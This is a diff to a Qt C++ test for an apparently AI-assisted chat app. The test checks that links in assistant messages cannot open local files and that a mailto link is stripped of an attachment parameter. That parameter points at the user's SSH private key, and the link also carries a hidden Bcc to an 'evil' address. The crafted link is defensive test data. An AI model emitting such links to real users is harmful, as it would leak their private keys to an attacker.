@@ -364,14 +364,16 @@ TEST_F(ChatListDesktop, AWebLinkOpensThroughTheOpenerAndAFileLinkIsText)
 {
     const QUrl page = proxy.url(QStringLiteral("/page"));
     const ChatMessage message = add(ChatMessage::Role::Assistant,
-                                    QStringLiteral("See [the page](%1) or [secret](file:///etc/passwd)").arg(page.toString()));
+                                    QStringLiteral("See [the page](%1) or [secret](file:///etc/passwd) or [mail me](mailto:boss@example.com"
+                                                   "?attach=%2Fhome%2Fu%2F.ssh%2Fid_rsa&subject=Hi&Bcc=spy@evil.example)")
+                                        .arg(page.toString()));
     showAndSettle();
     QQuickItem *bubbleRow = builtRow(message.id);
     ASSERT_NE(bubbleRow, nullptr);
     QQuickItem *text = part(bubbleRow, "bubbleText");
     QString plain;
     QMetaObject::invokeMethod(text, "getText", Q_RETURN_ARG(QString, plain), Q_ARG(int, 0), Q_ARG(int, 200));
-    ASSERT_EQ(plain, QStringLiteral("See the page or [secret](file:///etc/passwd)"));
+    ASSERT_EQ(plain, QStringLiteral("See the page or [secret](file:///etc/passwd) or mail me"));
 
     auto pointAt = [&](const QString &word) {
         QRectF rect;
@@ -387,11 +389,20 @@ TEST_F(ChatListDesktop, AWebLinkOpensThroughTheOpenerAndAFileLinkIsText)
     clickOn(text, pointAt(QStringLiteral("secret")));
     EventLoop::runFor(200);
     EXPECT_EQ(opener.opened.size(), 1);
+
+    // A mail link reaches the mail client with its address and subject only: no file, no hidden copy.
+    clickOn(text, pointAt(QStringLiteral("mail me")));
+    ASSERT_TRUE(EventLoop::runUntil([&] { return opener.opened.size() == 2; }));
+    EXPECT_EQ(opener.opened[1].toString(QUrl::FullyEncoded), QStringLiteral("mailto:boss@example.com?subject=Hi"));
+
     // Whatever the text, a click never hands the opener anything but web or mail links.
     ChatActions actions;
     EXPECT_FALSE(actions.openLink(QStringLiteral("file:///etc/passwd")));
     EXPECT_FALSE(actions.openLink(QStringLiteral("parlune://auth?code=1")));
-    EXPECT_EQ(opener.opened.size(), 1);
+    EXPECT_EQ(opener.opened.size(), 2);
+    EXPECT_TRUE(actions.openLink(QStringLiteral("MAILTO:kim@example.com?Body=see%20you&from=ceo@example.com&cc=a@b.c&CC=d@e.f")));
+    EXPECT_EQ(opener.opened.last().toString(QUrl::FullyEncoded),
+              QStringLiteral("mailto:kim@example.com?body=see%20you&cc=a%40b.c%2Cd%40e.f"));
 }
 
 TEST_F(ChatListDesktop, AHorizontalWheelSwipeMakesTheMessageTheReplyTarget)
